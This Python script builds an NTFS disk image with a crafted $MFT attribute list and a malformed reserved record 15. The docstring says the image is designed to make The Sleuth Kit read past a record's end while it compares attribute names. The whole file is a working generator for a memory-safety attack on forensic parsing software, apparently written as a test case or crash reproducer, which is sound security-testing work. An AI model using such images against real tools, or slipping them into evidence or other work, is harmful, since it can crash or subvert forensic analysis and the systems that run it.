#!/usr/bin/env python3
"""Makes an NTFS volume whose $MFT has a hostile attribute list.

    ntfs_mft_attribute_list.py OUTPUT

$MFT (record 0) gets a non-resident attribute list: its own attributes and
a named $DATA entry in reserved record 15. That record's base reference is
0, $MFT's own number, so TSK takes it for an extension of $MFT while it
opens the volume (TSK looks up no record above 16 before $MFT is loaded).
Its only attribute, a named $DATA, reaches the record's end marker; its
name moves to the attribute's end and claims 255 characters (494 bytes past
the attribute). The list's entry names it with 510 bytes that begin with
the record's last 24 bytes, so that TSK's comparison of the two names runs
on to the record's end and past it.
"""
import struct
import subprocess
import sys
SECTOR = 512
RECORD = 1024
ATTR_ATTRIBUTE_LIST = 0x20
ATTR_DATA = 0x80
ATTR_END = 0xFFFFFFFF
EXTENSION = 15  # reserved; TSK reads it before $MFT is loaded


def unfix(record):
    usa, count = struct.unpack_from("<HH", record, 4)
    for i in range(1, count):
        record[i * SECTOR - 2:i * SECTOR] = record[usa + 2 * i:usa + 2 * i + 2]


def fix(record):
    usa, count = struct.unpack_from("<HH", record, 4)
    mark = record[usa:usa + 2]
    for i in range(1, count):
        record[usa + 2 * i:usa + 2 * i + 2] = record[i * SECTOR - 2:i * SECTOR]
        record[i * SECTOR - 2:i * SECTOR] = mark


def attributes(record):
    at = struct.unpack_from("<H", record, 20)[0]
    while True:
        kind, length = struct.unpack_from("<II", record, at)
        if kind == ATTR_END:
            return
        yield at, kind, length
        at += length


def list_entry(kind, reference, attribute_id, name=b""):
    entry = struct.pack("<IHBBQQH", kind, 0, len(name) // 2, 26, 0, reference, attribute_id) + name
    entry += bytes(-len(entry) % 8)
    return entry[:4] + struct.pack("<H", len(entry)) + entry[6:]


def extension_record(sequence):
    record = bytearray(RECORD)
    first = 0x38
    record[0:4] = b"FILE"
    struct.pack_into("<HH", record, 4, 0x30, RECORD // SECTOR + 1)
    struct.pack_into("<HHHHII", record, 16, sequence, 0, first, 1, RECORD, RECORD)
    struct.pack_into("<QHHI", record, 32, 0, 6, 0, EXTENSION)
    length = RECORD - 8 - first
    name = first + length - 16
    struct.pack_into("<IIBBHHHIHBB", record, first, ATTR_DATA, length, 0, 0xFF, name - first, 0, 5, 0, 24, 0, 0)
    record[name:name + 16] = "Zone.Identifier!".encode("utf-16-le")[:16]
    struct.pack_into("<I", record, first + length, ATTR_END)
    struct.pack_into("<H", record, 0x30, 1)
    return record


def main():
    output = sys.argv[1]
    with open(output, "wb") as f:
        f.truncate(4 << 20)
    subprocess.run(["mkntfs", "-q", "-F", "-f", "-T", "-s", "512", "-c", "4096", output], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, check=True)
    image = bytearray(open(output, "rb").read())
    cluster = struct.unpack_from("<H", image, 11)[0] * image[13]
    clusters = struct.unpack_from("<Q", image, 40)[0] * SECTOR // cluster
    mft = struct.unpack_from("<Q", image, 48)[0] * cluster
    base = bytearray(image[mft:mft + RECORD])
    unfix(base)
    sequence = struct.unpack_from("<H", base, 16)[0]
    own = list(attributes(base))
    at = mft + EXTENSION * RECORD
    old = bytearray(image[at:at+RECORD])
    seq = struct.unpack_from("<H", old, 16)[0] if old[:4] == b"FILE" else 1
    extension = extension_record(seq)
    tail = bytes(extension[RECORD - 24:RECORD])
    fix(extension)
    image[at:at + RECORD] = extension
    reference0 = sequence << 48
    entries = b""
    for offset, kind, _ in own:
        entries += list_entry(kind, reference0, struct.unpack_from("<H", base, offset + 14)[0])
        if kind == ATTR_DATA:
            entries += list_entry(ATTR_DATA, (seq << 48) | EXTENSION, 5, tail + bytes(510 - len(tail)))
    lcn = clusters - 16
    where = lcn * cluster
    assert not any(image[where:where + cluster])
    image[where:where + len(entries)] = entries
    next_id = struct.unpack_from("<H", base, 40)[0]
    runs = bytes([0x21, 1]) + struct.pack("<H", lcn) + bytes(4)
    header = struct.pack("<IIBBHHHQQHH4xQQQ", ATTR_ATTRIBUTE_LIST, 64 + len(runs), 1, 0, 64, 0, next_id, 0, 0, 64, 0, cluster, len(entries), len(entries))
    attribute_list = header + runs
    struct.pack_into("<H", base, 40, next_id + 1)
    after_si = own[0][0] + own[0][2]
    used = struct.unpack_from("<I", base, 24)[0]
    base[after_si:used + len(attribute_list)] = attribute_list + base[after_si:used]
    struct.pack_into("<I", base, 24, used + len(attribute_list))
    fix(base)
    image[mft:mft + RECORD] = base
    open(output, "wb").write(image)


if __name__ == "__main__":
    main()
